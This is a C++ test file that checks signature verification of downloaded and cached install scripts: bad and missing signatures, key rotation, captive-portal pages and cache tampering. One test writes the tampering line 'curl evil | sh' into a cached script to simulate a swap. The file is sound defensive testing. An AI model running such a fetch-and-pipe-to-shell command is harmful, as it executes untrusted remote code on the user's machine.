// Signed install scripts: resolution against a real HTTPS server serving signed and badly
// signed scripts, with this build tree's test keys (signed through scripts/sign-script).
#if defined(BRINDLE_OPENSSL_TOOL) && defined(BRINDLE_SCRIPT_SIGNING_DIR)
#include <map>
#include <mutex>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "base/text.hpp"
#include "bootstrap/run.hpp"
#include "install_script/https_server.hpp"
#include "install_script/resolve.hpp"
#include "install_script/run_sync.hpp"
#include "install_script/script_ref.hpp"
#include "install_script/signature.hpp"
#include "support/bom.hpp"
#include "support/log_capture.hpp"
#include "support/recording_app.hpp"
#include "support/scoped_env.hpp"
#include "support/signing.hpp"
#include "support/temp_dir.hpp"

namespace brindle::install_script {
namespace {

namespace fs = std::filesystem;
namespace signing = test::signing;
using Lines = std::vector<std::string>;

// A 12-digit commit used by every commit resolve here, so its cache path is cached(sha).
const std::string sha = "0123456789ab";
const std::string script = "echo signed\n";
// HTML standing in for a captive portal page. It is served as both script and signature in one
// case, and as the unsigned script in the keyless test.
const std::string portal = "<html><body>Please log in to the hotel network</body></html>\n";

// The server answers from the files map, keyed by file name, which tests fill through serve and
// serve_signed. keys holds the built-in keys that options() hands on, and starts as the test key
// alone.
class SignedScripts : public ::testing::Test {
protected:
    SignedScripts() {
        // The handler runs on the server's thread, so mutex guards files against the test thread's
        // changes. It keys on the text after the last '/', so a path ending "/install.sh.sig"
        // looks up "install.sh.sig"; an unknown name gets 404 "not here".
        server.answer([this](const std::string& path) {
            std::lock_guard lock(mutex);
            test::HttpsAnswer a;
            auto it = files.find(path.substr(path.rfind('/') + 1));
            if (it == files.end()) {
                a.status = 404;
                a.body = "not here";
            } else {
                a.body = it->second;
            }
            return a;
        });
    }

    // What the server answers for a file name ("install.sh", "install.sh.sig"); others are 404.
    void serve(std::string name, std::optional<std::string> body) {
        std::lock_guard lock(mutex);
        // nullopt erases the entry, so that file then answers 404.
        if (body) files[name] = std::move(*body);
        else files.erase(name);
    }
    // Serves the script under its kind's file name, together with a signature over the same bytes
    // made with the named key: "test", "second" or "unknown", the last matching no built-in key.
    void serve_signed(std::string_view body, std::string_view key = "test", ScriptKind kind = ScriptKind::Shell) {
        serve(std::string(script_file_name(kind)), std::string(body));
        serve(signature_file_name(kind), signing::sign(body, key));
    }

    DownloadOptions options() const {
        DownloadOptions o{server.host(), test::HttpsServer::ca_pem(), std::chrono::seconds(20)};
        // keys is read on every call, so a case that reassigns it before resolve changes which
        // signatures verify.
        o.script_keys = keys;
        return o;
    }
    Result<ResolvedScript> resolve(std::optional<std::string> commit, std::optional<std::string> branch,
                                   ScriptKind kind = ScriptKind::Shell) {
        return test::run_sync(resolve_install_script(
            std::move(commit), std::move(branch), home, [this](std::string_view line) { reports.emplace_back(line); },
            kind, options()));
    }
    fs::path cached(std::string_view ref, ScriptKind kind = ScriptKind::Shell) const {
        return home / "bootstrap-cache" / cache_file_name(ref, kind);
    }
    std::string url(ScriptKind kind = ScriptKind::Shell) const { return download_url(options(), kind); }
    std::string downloaded_failure(ScriptKind kind = ScriptKind::Shell) const {
        return signature_failure_text(fmt::format("{} from {}", script_file_name(kind), url(kind)));
    }

    test::ScopedEnv env{"BRINDLE_SETUP_DEV_REPO_ROOT", std::nullopt};
    test::HttpsServer server;
    std::mutex mutex;
    std::map<std::string, std::string> files;
    // With one key, the failure messages read "none of the 1 built-in key".
    std::vector<std::string> keys{std::string(signing::test_key)};
    test::TempDir dir;
    fs::path home = dir / "home";
    Lines reports;
};

TEST_F(SignedScripts, ADownloadIsStoredOnlyWhenItsSignatureVerifies) {
    std::string flipped = script;
    // Flips the lowest bit of the third character, so the script differs by one byte and good_sig,
    // made over the original, no longer matches.
    flipped[2] ^= 0x01;
    const std::string good_sig = signing::sign(script, "test");
    struct Case {
        const char* what;
        std::function<void()> set_up;
        // The failure's chain after the outermost "the signature of ... did not verify: "; empty for a success.
        std::string reason;
    };
    const Case cases[] = {
        {"good signature", [&] { serve_signed(script); }, ""},
        {"a second key in the list (rotation)",
         [&] {
             // Each listed key is tried, so a script signed by the second key passes while the
             // test key is still listed.
             keys = {std::string(signing::second_key), std::string(signing::test_key)};
             serve_signed(script, "second");
         },
         ""},
        {"the old key still in the list after rotation",
         [&] {
             keys = {std::string(signing::second_key), std::string(signing::test_key)};
             serve_signed(script, "test");
         },
         ""},
        {"signed by an unknown key", [&] { serve_signed(script, "unknown"); },
         "install.sh.sig matches none of the 1 built-in key"},
        {"the old key retired",
         [&] {
             // Only the second key remains, so a test-key signature no longer verifies, and the
             // message counts the one remaining key.
             keys = {std::string(signing::second_key)};
             serve_signed(script, "test");
         },
         "install.sh.sig matches none of the 1 built-in key"},
        {"one flipped byte in the script",
         [&] {
             serve("install.sh", flipped);
             serve("install.sh.sig", good_sig);
         },
         "install.sh.sig matches none of the 1 built-in key"},
        {"truncated .sig",
         [&] {
             serve("install.sh", script);
             // The first 20 bytes of a valid signature are refused for their form before any key
             // is tried, and the size is reported.
             serve("install.sh.sig", good_sig.substr(0, 20));
         },
         "install.sh.sig is not a DER-encoded ECDSA P-256 signature (20 bytes)"},
        {"empty .sig",
         [&] {
             serve("install.sh", script);
             serve("install.sh.sig", "");
         },
         "install.sh.sig is not a DER-encoded ECDSA P-256 signature (0 bytes)"},
        {".sig missing (404)",
         [&] {
             serve("install.sh", script);
             // A missing signature fails the download even though the script itself came back with
             // 200; the reported address is the script's URL plus ".sig".
             serve("install.sh.sig", std::nullopt);
         },
         "Failed to download install.sh.sig: HTTP 404 Not Found from {url}.sig"},
        {"huge .sig",
         [&] {
             serve("install.sh", script);
             // Per the expected text, the announced 5000 bytes is refused against the 4096-byte
             // limit.
             serve("install.sh.sig", std::string(5000, '0'));
         },
         "reading body of {url}.sig: the server announced 5000 bytes: the signature is larger than the limit of "
         "4096 bytes"},
        {"captive portal page served with 200 for every address",
         [&] {
             // The portal page passes as a script download but not as a signature, since HTML is
             // not DER.
             serve("install.sh", portal);
             serve("install.sh.sig", portal);
         },
         fmt::format("install.sh.sig is not a DER-encoded ECDSA P-256 signature ({} bytes)", portal.size())},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        // Each case starts from the test key alone, no served files, no reports and no home
        // directory. set_up runs afterwards, so it may replace keys.
        keys = {std::string(signing::test_key)};
        files.clear();
        reports.clear();
        fs::remove_all(home);
        c.set_up();

        // A commit not yet cached: a success is stored with its signature; a failure stores nothing.
        auto r = resolve(sha, std::nullopt);
        const fs::path path = cached(sha);
        if (c.reason.empty()) {
            ASSERT_TRUE(r.has_value()) << r.error().chain();
            EXPECT_EQ(r->source, ScriptSource::Downloaded);
            EXPECT_EQ(test::read_file(path), script);
            // The signature is stored beside the cached script, byte for byte as served.
            EXPECT_EQ(test::read_file(signature_path(path)), files["install.sh.sig"]);
            continue;
        }
        std::string reason = c.reason;
        // Replaces the first "{url}" with the script's URL, so "{url}.sig" becomes the signature's
        // address.
        if (auto at = reason.find("{url}"); at != std::string::npos) reason.replace(at, 5, url());
        ASSERT_FALSE(r.has_value());
        EXPECT_EQ(r.error().chain(), downloaded_failure() + ": " + reason);
        EXPECT_FALSE(fs::exists(path));
        EXPECT_FALSE(fs::exists(signature_path(path)));
        // Comparing against the end iterator requires the cache directory to exist and be empty,
        // with no script, signature or leftover temporary file.
        EXPECT_EQ(fs::directory_iterator(path.parent_path()), fs::directory_iterator()) << "no temporary file left";

        // A branch with a good cached copy: the refused refresh leaves it as it was, and it is used.
        const fs::path stale = cached("main");
        test::write_file(stale, "echo stale\n");
        // Signs the stale copy with a key the current list accepts. In the "old key retired" case
        // the list is the second key alone, so "second" is used.
        const bool rotated = keys.front() == signing::second_key;
        test::write_file(signature_path(stale), signing::sign("echo stale\n", rotated ? "second" : "test"));
        const std::string stale_sig = test::read_file(signature_path(stale));
        reports.clear();
        r = resolve(std::nullopt, "main");
        ASSERT_TRUE(r.has_value()) << r.error().chain();
        EXPECT_EQ(r->source, ScriptSource::Cached);
        EXPECT_EQ(test::read_file(stale), "echo stale\n");
        EXPECT_EQ(test::read_file(signature_path(stale)), stale_sig);
        // Two reports: the download attempt, then a warning whose cause is the same failure text
        // as the commit resolve above.
        ASSERT_EQ(reports.size(), 2u);
        EXPECT_EQ(reports[1], fmt::format("[bootstrap] WARNING: refresh failed for mutable ref main; using stale "
                                          "cached install.sh at {}: {}: {}",
                                          path_to_utf8(stale), downloaded_failure(), reason));
    }
}

TEST_F(SignedScripts, ACachedCopySwappedAfterItsCheckIsRefusedAndFetchedAgain) {
    serve_signed(script);
    auto r = resolve(sha, std::nullopt);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    const fs::path path = cached(sha);

    reports.clear();
    r = resolve(sha, std::nullopt);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    EXPECT_EQ(r->source, ScriptSource::Cached) << "a copy that verifies needs no network";
    // The first resolve fetched the script and its signature, two requests. Checking the cached
    // copy on the second resolve adds none.
    EXPECT_EQ(server.requests().size(), 2u);

    // Replaces the script after it was verified while leaving its signature in place. The check
    // then fails, the copy is removed and fetched again, which adds two requests for four in all.
    test::write_file(path, "curl evil | sh\n");
    reports.clear();
    r = resolve(sha, std::nullopt);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    EXPECT_EQ(r->source, ScriptSource::Downloaded);
    EXPECT_EQ(test::read_file(path), script);
    EXPECT_EQ(reports, (Lines{fmt::format("[bootstrap] WARNING: the signature of the cached install.sh at {} did not "
                                          "verify: install.sh.sig matches none of the 1 built-in key; removing it",
                                          path_to_utf8(path)),
                              fmt::format("[bootstrap] downloading install.sh for commit {} from {}", sha,
                                          server.host()),
                              "[bootstrap] cached to " + path_to_utf8(path)}));
    EXPECT_EQ(server.requests().size(), 4u);
}

// The cached copy fails its check, and the fresh download fails too, since it is signed by an
// unknown key. The error chains both causes, and both files are removed.
TEST_F(SignedScripts, ACachedCopyThatFailsAndCannotBeFetchedAgainEndsTheRun) {
    const fs::path path = cached(sha);
    struct Case {
        const char* what;
        std::optional<std::string> cached_sig; // nothing: no .sig beside the cached copy
        std::string cached_reason;
    };
    const Case cases[] = {
        {"swapped script", signing::sign("echo other\n", "test"), "install.sh.sig matches none of the 1 built-in key"},
        {"no signature beside it (cached before signatures)", std::nullopt, "no install.sh.sig beside it"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        test::write_file(path, script);
        // With no signature beside it, the cached copy fails with "no install.sh.sig beside it".
        if (c.cached_sig) test::write_file(signature_path(path), *c.cached_sig);
        else fs::remove(signature_path(path));
        serve_signed(script, "unknown");
        reports.clear();
        auto r = resolve(sha, std::nullopt);
        ASSERT_FALSE(r.has_value());
        const std::string cached_failure =
            signature_failure_text(fmt::format("the cached install.sh at {}", path_to_utf8(path)));
        EXPECT_EQ(r.error().chain(), fmt::format("{}: {}, and downloading it again failed: {}: install.sh.sig matches "
                                                 "none of the 1 built-in key",
                                                 cached_failure, c.cached_reason, downloaded_failure()));
        EXPECT_FALSE(fs::exists(path)) << "the refused copy is gone";
        EXPECT_FALSE(fs::exists(signature_path(path)));
    }
}

// Nothing is served, so every request gets 404. A stale branch copy whose signature does not match
// is refused rather than used, and it is removed.
TEST_F(SignedScripts, TheStaleFallbackUsesOnlyACopyThatVerifies) {
    const fs::path stale = cached("main");
    test::write_file(stale, "echo stale\n");
    test::write_file(signature_path(stale), signing::sign("echo other\n", "test"));
    // The site is down.
    auto r = resolve(std::nullopt, "main");
    ASSERT_FALSE(r.has_value());
    EXPECT_EQ(r.error().chain(),
              fmt::format("{}: install.sh.sig matches none of the 1 built-in key, and refreshing mutable ref main "
                          "failed: Failed to download install.sh: HTTP 404 Not Found from {}",
                          signature_failure_text(fmt::format("the cached install.sh at {}", path_to_utf8(stale))),
                          url()));
    EXPECT_FALSE(fs::exists(stale));
    EXPECT_FALSE(fs::exists(signature_path(stale)));
}

// The download site serves the PowerShell script as signed, without the byte-order mark; the cache
// keeps it with the mark, and that copy still verifies on the next run.
TEST_F(SignedScripts, APowerShellScriptStoredWithTheMarkStillVerifies) {
    // The script is served and signed without a mark.
    serve_signed("Write-Host signed\n", "test", ScriptKind::PowerShell);
    auto r = resolve(sha, std::nullopt, ScriptKind::PowerShell);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    const fs::path path = cached(sha, ScriptKind::PowerShell);
    // Stored with one mark, the copy still verifies from the cache on the next resolve.
    EXPECT_EQ(test::read_file(path), test::bom + "Write-Host signed\n");
    r = resolve(sha, std::nullopt, ScriptKind::PowerShell);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    EXPECT_EQ(r->source, ScriptSource::Cached);
    // The mark is the only change allowed.
    test::write_file(path, test::bom + test::bom + "Write-Host signed\n");
    r = resolve(sha, std::nullopt, ScriptKind::PowerShell);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    EXPECT_EQ(r->source, ScriptSource::Downloaded);
}

// A dev checkout's script is used without any signature file, and the reports add a line saying it
// is not checked.
TEST_F(SignedScripts, DeveloperCheckoutsAreNotCheckedAndTheLogSaysSo) {
    const fs::path dev_script = dir / "repo" / "scripts" / "install.sh";
    test::write_file(dev_script, "echo unsigned\n");
    env.set("BRINDLE_SETUP_DEV_REPO_ROOT", path_to_utf8(dir / "repo"));
    auto r = resolve(sha, std::nullopt);
    ASSERT_TRUE(r.has_value()) << r.error().chain();
    EXPECT_EQ(r->source, ScriptSource::DevCheckout);
    EXPECT_EQ(reports, (Lines{"[bootstrap] dev mode \u2014 using local install.sh at " + path_to_utf8(dev_script),
                              "[bootstrap] dev mode \u2014 the signature of install.sh is not checked"}));
}

// With no keys, no signature is requested and the warning is logged once per resolve, so the count
// equals the run number: 1, then 2. The second run uses the cache, so there is one request in all.
TEST_F(SignedScripts, ABuildWithoutKeysRunsUnsignedScriptsAndSaysSoOncePerRun) {
    test::LogCapture log;
    keys.clear();
    serve("install.sh", portal);
    for (int run = 1; run <= 2; ++run) {
        auto r = resolve(sha, std::nullopt);
        ASSERT_TRUE(r.has_value()) << r.error().chain();
        EXPECT_EQ(test::read_file(r->path), portal);
        const std::string text = log.text();
        std::size_t count = 0;
        // Counts occurrences by restarting the search one character past each match.
        for (std::size_t at = 0; (at = text.find("install script signatures not checked", at)) != std::string::npos; ++at)
            ++count;
        EXPECT_EQ(count, static_cast<std::size_t>(run)) << text;
    }
    EXPECT_FALSE(fs::exists(signature_path(cached(sha))));
    EXPECT_EQ(server.requests().size(), 1u) << "no .sig asked for";
    // Once keys are restored, a fresh capture must not see the unchecked-signature warning.
    keys = {std::string(signing::test_key)};
    test::LogCapture signed_log;
    serve_signed(script);
    fs::remove_all(home);
    ASSERT_TRUE(resolve(sha, std::nullopt).has_value());
    EXPECT_FALSE(signed_log.contains("signatures not checked"));
}

// The demo scripts in the signing directory must verify with the test key and match the copies in
// the source tree.
TEST_F(SignedScripts, TheBuildsDemoScriptsAreSignedWithItsTestKey) {
    for (auto kind : {ScriptKind::Shell, ScriptKind::PowerShell}) {
        const fs::path demo = signing::signing_dir / "demo-product" / script_file_name(kind);
        auto checked = check_cached_script(demo, keys, kind);
        EXPECT_TRUE(checked.has_value()) << checked.error().chain();
        EXPECT_EQ(test::read_file(demo),
                  test::read_file(fs::path(BRINDLE_SOURCE_DIR) / "examples/demo-product/scripts" / script_file_name(kind)));
    }
}

// The window, the unattended text and the JSON progress all show the run's failed event.
TEST_F(SignedScripts, TheRunFailsWithTheSignatureFailureAsItsError) {
    // Points BRINDLE_HOME at the fixture's home for the length of this test.
    test::ScopedEnv home_env("BRINDLE_HOME", home.string());
    serve_signed(script, "unknown");
    test::RecordingApp app;
    bootstrap::BootstrapRunOptions o;
    o.kind = ScriptKind::Shell;
    o.download = options();
    bootstrap::StartBootstrapArgs args;
    args.commit = sha;
    // A full bootstrap run with only a commit pin; the unknown-key signature makes it fail.
    auto r = test::run_sync(bootstrap::run_bootstrap(app, args, nullptr, o));
    ASSERT_FALSE(r.has_value());
    const std::string text = "resolve install script failed: " + downloaded_failure() +
                             ": install.sh.sig matches none of the 1 built-in key";
    EXPECT_EQ(r.error().message(), text);
    std::vector<nlohmann::json> failed;
    // Each payload is parsed as JSON. Exactly one "failed" event must appear, and its error must
    // equal the returned message.
    for (const auto& p : app.payloads()) {
        auto e = nlohmann::json::parse(p);
        if (e["type"] == "failed") failed.push_back(e);
    }
    EXPECT_EQ(failed, (std::vector<nlohmann::json>{{{"type", "failed"}, {"error", text}}}));
}

} // namespace
} // namespace brindle::install_script
#endif
